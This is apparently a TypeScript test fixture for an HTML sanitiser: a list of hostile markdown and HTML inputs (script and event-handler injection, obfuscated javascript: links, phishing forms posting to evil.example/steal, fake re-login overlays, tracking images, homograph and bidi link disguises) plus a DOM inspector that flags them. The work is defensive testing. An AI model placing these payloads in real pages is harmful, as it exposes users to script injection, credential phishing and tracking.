// Hostile answers and what to look for in the DOM they leave, shared by the
// sanitiser's tests and the tests of every screen that shows outside HTML.

export const HOSTILE: [string, string][] = [
  ['script tag', '前文<script>alert(1)</script>后文'],
  ['script block', '<script>\nalert(1)\n</script>'],
  ['onerror', '图片 <img src=x onerror="alert(1)">'],
  ['event handler on a block', '<div onclick="alert(1)" onmouseover=alert(2)>点</div>'],
  ['markdown javascript: link', '[点我](javascript:alert(1))'],
  ['html javascript: link', '<a href="javascript:alert(1)">点我</a>'],
  ['obfuscated javascript: link', '<a href="  JaVa&#x09;ScRiPt&colon;alert(1)">点我</a>'],
  ['reference javascript: link', '[点我][x]\n\n[x]: javascript:alert(1)'],
  ['iframe', '<iframe src="https://evil.example/"></iframe>'],
  ['svg with script', '<svg><script>alert(1)</script><circle r="1"/></svg>'],
  ['svg onload', '<svg onload="alert(1)"></svg>'],
  ['markdown data: link', '[下载](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)'],
  ['markdown data: picture as a link', '[下载](data:image/png;base64,iVBORw0KGgo=)'],
  ['markdown javascript: picture', '![图](javascript:alert(1))'],
  ['entity-encoded javascript: link', '[点我](&#106;avascript&#58;alert(1)) [二](java&#x09;script:alert(1))'],
  ['bare javascript: address', 'javascript:alert(1) 与 <javascript:alert(1)>'],
  ['fence info string', '```"><script>alert(1)</script>\n代码\n```'],
  ['link title', `[x](https://example.com "\\" onmouseover=\\"alert(1)")`],
  ['html data: link', '<a href="data:text/html,<script>alert(1)</script>">下载</a>'],
  ['data: html as a picture', '<img src="data:text/html,<script>alert(1)</script>">'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['style tag', '<style>body{display:none}</style>正文'],
  ['form actions', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">提交</button></form>'],
  ['math link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
  ['details ontoggle', '<details open ontoggle=alert(1)><summary>x</summary></details>'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['base and meta', '<base href="javascript:alert(1)//"><meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  // navigating the app's window, or submitting
  ['image map', '<img src="/static/a.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,300,300" href="https://evil.example/login"></map>'],
  ['form with action', '<form action="https://evil.example/steal" method="post">验证码 <input name="code" placeholder="请输入验证码"><button>提交</button></form>'],
  ['button formaction', '<button formaction="https://evil.example/steal" formmethod="post">重新登录</button>'],
  ['select and textarea', '<select name="a"><option>一</option></select><textarea name="b">说明</textarea>'],
  ['link that targets the app', '<a href="https://evil.example/" target="_top">点我</a> <a href="https://evil.example/" target="_self" rel="opener">二</a>'],
  ['style tag with an import', '<style>@import url(https://evil.example/s.css);</style>正文'],
  ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/s.css">正文'],
  // covering the app
  ['fixed-position style', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">登录已过期，请重新登录</div>'],
  ['positional style behind a harmless one', '<p style="color:red; position : fixed ;top:0;left:0;width:100%;height:100%">看这里</p>'],
  ['popover', '<div popover="manual" id="fake">请重新输入验证码</div><span popovertarget="fake" popovertargetaction="show">x</span>'],
  ["the app's own overlay class", '<div class="van-overlay">遮罩</div><div class="van-popup van-popup--center">假弹窗</div>'],
  // loading from another host
  ['outside picture', '<img src="https://evil.example/track.png">'],
  ['protocol-relative picture', '<img src="//evil.example/track.png" alt="示意图">'],
  ['markdown picture from another host', '![示意图](https://evil.example/track.png) 与 ![](http://evil.example/t2.png "题")'],
  ['reference picture from another host', '![图][p]\n\n[p]: https://evil.example/track.png'],
  ['srcset', '<img src="/static/a.png" srcset="https://evil.example/track.png 2x, https://evil.example/t3.png 3x">'],
  ['picture sources', '<picture><source srcset="https://evil.example/track.png"><img src="/static/a.png"></picture>'],
  ['poster', '<video poster="https://evil.example/poster.png" src="https://evil.example/v.mp4" autoplay></video>'],
  ['audio', '<audio src="https://evil.example/a.mp3" autoplay></audio>'],
  ['background-image url', '<div style="background-image:url(https://evil.example/track.png)">文字</div>'],
  ['url in an allowed property', '<span style="color:red;background-color:url(https://evil.example/c.png);font-weight:bold">字</span>'],
  ['background attribute', '<table background="https://evil.example/bg.png"><tr><td>格</td></tr></table>'],
  ['image input', '<input type="image" src="https://evil.example/i.png">'],
  ['link ping', '<a href="https://example.com/law" ping="https://evil.example/ping">法条</a>'],
  // covering the app, with what a dialog of the app would say
  ['open dialog', '<dialog open>登录已过期，请重新登录 <a href="https://evil.example/login">去登录</a></dialog>正文'],
  ['open attribute elsewhere', '<div open>x</div><details open><summary>展开</summary>内容</details>'],
  // links that say one place and go to another
  ['link text naming another host', '[https://bank.example/login](https://evil.example/a) 与 <a href="https://evil.example/b">www.bank.example</a>'],
  ['link text with a bidi override', '[发票\u202Egnp.exe](https://example.com/f) 后文 <a href="https://example.com/g">\u202Dabc\u2066d\u2069</a>'],
  ['link text with zero-width characters', '[bank\u200B.example](https://evil.example/) 与 <a href="https://evil.example/"><b>ba\u200Dnk\uFEFF</b></a>'],
  ['mixed-script host', '[苹果官网](https://\u0430pple.com/) 与 <a href="https://xn--pple-43d.com/">apple.com</a> 与 <a href="http://payp\u0430l.com">登录</a>'],
]

/**
 * Each entry is a short description that starts with the element's name. One element can appear in
 * several lists, or more than once in the same one.
 */
export interface Findings {
  /** script, handlers, script addresses */
  executable: string[]
  /** what can navigate the app's window or submit */
  navigates: string[]
  /** what can cover the app */
  covers: string[]
  /** what loads from another host */
  outside: string[]
  /** links that hide where they go */
  disguises: string[]
}

/**
 * Names are in capitals because `inspect` upper-cases nodeName before the lookup; the presence of
 * such an element is a finding whatever its attributes say.
 */
const BANNED = new Set(['SCRIPT', 'IFRAME', 'FRAME', 'OBJECT', 'EMBED', 'SVG', 'MATH', 'STYLE', 'BASE', 'META', 'LINK', 'NOSCRIPT'])
const URL_ATTRS = ['href', 'src', 'action', 'formaction', 'xlink:href', 'poster', 'background', 'srcset', 'data', 'ping']
/**
 * Some names are in more than one set: a BASE is reported as executable and as navigating, an
 * IFRAME as executable and as outside.
 */
const NAVIGATING = new Set(['AREA', 'MAP', 'FORM', 'BUTTON', 'INPUT', 'SELECT', 'TEXTAREA', 'BASE', 'META'])
const LOADING = new Set(['VIDEO', 'AUDIO', 'SOURCE', 'TRACK', 'IFRAME', 'OBJECT', 'EMBED', 'LINK', 'INPUT'])
/**
 * Without the g flag, `test` keeps no position between calls, so one shared expression gives the
 * same answer for each link.
 */
const INVISIBLE = /[\u061C\u180E\u200B-\u200F\u202A-\u202E\u2060-\u2064\u2066-\u2069\uFEFF]/u
/**
 * The g flag is required by `matchAll`, which works on a copy and leaves this expression's
 * position alone.
 */
const HOST_IN_TEXT = /(?:[a-z0-9-]+\.)+[a-z]{2,}/gi
/**
 * A list of what may stay: a property missing from it counts as able to cover the app, so a newly
 * permitted style has to be added here too.
 */
const HARMLESS_STYLE = new Set(['color', 'background-color', 'font-weight', 'font-style', 'text-decoration', 'text-align'])

/**
 * What in the DOM under `root` is harmful; empty lists when nothing. `own` are the
 * hosts pictures may come from; `skip` passes over the app's own wrappers.
 */
export function inspect(root: Element, options: { own?: string[]; skip?: (el: Element) => boolean } = {}): Findings {
  // Entries are compared with URL.origin, so each must be scheme, host and port with no path or
  // trailing slash.
  const own = options.own ?? [location.origin]
  const f: Findings = { executable: [], navigates: [], covers: [], outside: [], disguises: [] }
  // The query returns descendants only, so `root` itself is not examined.
  for (const el of Array.from(root.querySelectorAll('*'))) {
    // Only the skipped element is passed over; its descendants are still visited in their own
    // turn.
    if (options.skip?.(el)) continue
    // Elements inside SVG and MathML report their names in lower case, and would miss the sets
    // without this.
    const name = el.nodeName.toUpperCase()
    if (BANNED.has(name)) f.executable.push(name)
    if (name === 'DIALOG') f.covers.push(name)
    if (el.hasAttribute('open')) f.covers.push(`${name} open`)
    if (name === 'A') disguise(el, f.disguises)
    if (NAVIGATING.has(name)) f.navigates.push(name)
    if (LOADING.has(name)) f.outside.push(name)
    for (const a of Array.from(el.attributes)) {
      const attr = a.name.toLowerCase()
      if (attr.startsWith('on')) f.executable.push(`${name} ${attr}`)
      if (attr === 'formaction' || attr === 'action') f.navigates.push(`${name} ${attr}`)
      // The prefix also catches popovertarget and popovertargetaction, which sit on the element
      // that opens the popover.
      if (attr.startsWith('popover')) f.covers.push(`${name} ${attr}`)
      // These count by their presence alone, even when the address is on an own host.
      if (attr === 'srcset' || attr === 'poster' || attr === 'background' || attr === 'ping') f.outside.push(`${name} ${attr}`)
      if (!URL_ATTRS.includes(attr)) continue
      // Browsers drop tabs and line breaks inside an address and ignore the case of its scheme, so
      // the value is compared without them: "  JaVa", a tab, "ScRiPt:alert(1)" becomes
      // "javascript:alert(1)".
      const v = a.value.replace(/[\s\p{Cc}]+/gu, '').toLowerCase()
      if (/^(javascript|vbscript):/.test(v)) f.executable.push(`${name} ${attr}=${v}`)
      // A data: address passes only as the src of an IMG and only with an image type; the same
      // data:image/png in a link's href is a finding.
      if (v.startsWith('data:') && !(name === 'IMG' && attr === 'src' && v.startsWith('data:image/'))) f.executable.push(`${name} ${attr}=data`)
    }
    // Both halves are needed: target has to be exactly _blank and rel has to contain noopener. A
    // missing target reads as null and is reported. An A without href goes nowhere and is left
    // out.
    if (name === 'A' && el.hasAttribute('href') && (el.getAttribute('target') !== '_blank' || !/\bnoopener\b/.test(el.getAttribute('rel') ?? ''))) {
      f.navigates.push(`A href without target/rel: ${el.getAttribute('target')} ${el.getAttribute('rel')}`)
    }
    const style = el.getAttribute('style')
    if (style) {
      if (/url\s*\(/i.test(style)) f.outside.push(`${name} style url()`)
      // Judged property by property, so a harmless first one does not hide the next: "color:red;
      // position : fixed" reports only position. The empty piece after a closing semicolon is
      // dropped by the `prop` test.
      for (const decl of style.split(';')) {
        const prop = decl.split(':')[0].trim().toLowerCase()
        if (prop && !HARMLESS_STYLE.has(prop)) f.covers.push(`${name} style ${prop}`)
      }
    }
    // A class could pick up the app's own styles, such as an overlay's, so only language- classes,
    // as on code blocks, pass.
    for (const c of (el.getAttribute('class') ?? '').split(/\s+/)) if (c && !/^language-/.test(c)) f.covers.push(`${name} class ${c}`)
    if (name === 'IMG' && el.hasAttribute('src')) {
      const src = el.getAttribute('src')!.trim()
      // data:image/ is tested first because such an address has no origin that could match `own`.
      // The rest resolve against the page: "/static/a.png" gets the page's origin,
      // "//evil.example/track.png" only its scheme.
      if (!src.toLowerCase().startsWith('data:image/') && !own.includes(new URL(src, location.href).origin)) f.outside.push(`IMG ${src}`)
    }
  }
  return f
}

/** a link whose text hides characters, or whose real host is not shown where its text or its host could mislead */
function disguise(a: Element, found: string[]) {
  const text = a.textContent ?? ''
  // There is no return here, so a link with hidden characters is still checked for its host.
  if (INVISIBLE.test(text)) found.push(`A text with invisible characters: ${JSON.stringify(text)}`)
  const href = a.getAttribute('href') ?? ''
  // Relative links and other schemes name no web host, so there is nothing to compare.
  if (!/^(?:https?:)?\/\//i.test(href.trim())) return
  // the host as written, and as the browser reads it
  let host = /^(?:https?:)?\/\/([^/?#:]*)/i.exec(href.trim())![1].toLowerCase()
  // The text node right after the link counts as shown, since that is where `hostNote` puts the
  // real host. A link reading bank.example that goes to evil.example passes when followed by
  // （evil.example）.
  const shown = text + (a.nextSibling?.nodeType === Node.TEXT_NODE ? a.nextSibling.nodeValue : '')
  if (shown.includes(host)) return
  try {
    // The parser turns a host with other letters into ASCII: "аpple.com" with a Cyrillic first
    // letter becomes "xn--pple-43d.com". That form differs from the one as written, so the shown
    // text is searched a second time below.
    host = new URL(href, location.href).hostname
  } catch {
    // goes nowhere
    return
  }
  if (shown.includes(host)) return
  const named = Array.from(text.matchAll(HOST_IN_TEXT), (m) => m[0].replace(/^www\./, ''))
  if (named.some((n) => !host.endsWith(n))) found.push(`A ${host} named ${named.join(' ')}`)
  // Needs no host in the text: a link reading 苹果官网 is reported too when a label of its host starts
  // with xn-- and that host is not shown.
  if (host.split('.').some((label) => label.startsWith('xn--'))) found.push(`A ${host} without its host shown`)
}

/**
 * Equal in shape to what `inspect` returns when it finds nothing, so a whole result can be
 * compared at once. It is one shared object and must not be changed.
 */
export const NOTHING: Findings = { executable: [], navigates: [], covers: [], outside: [], disguises: [] }
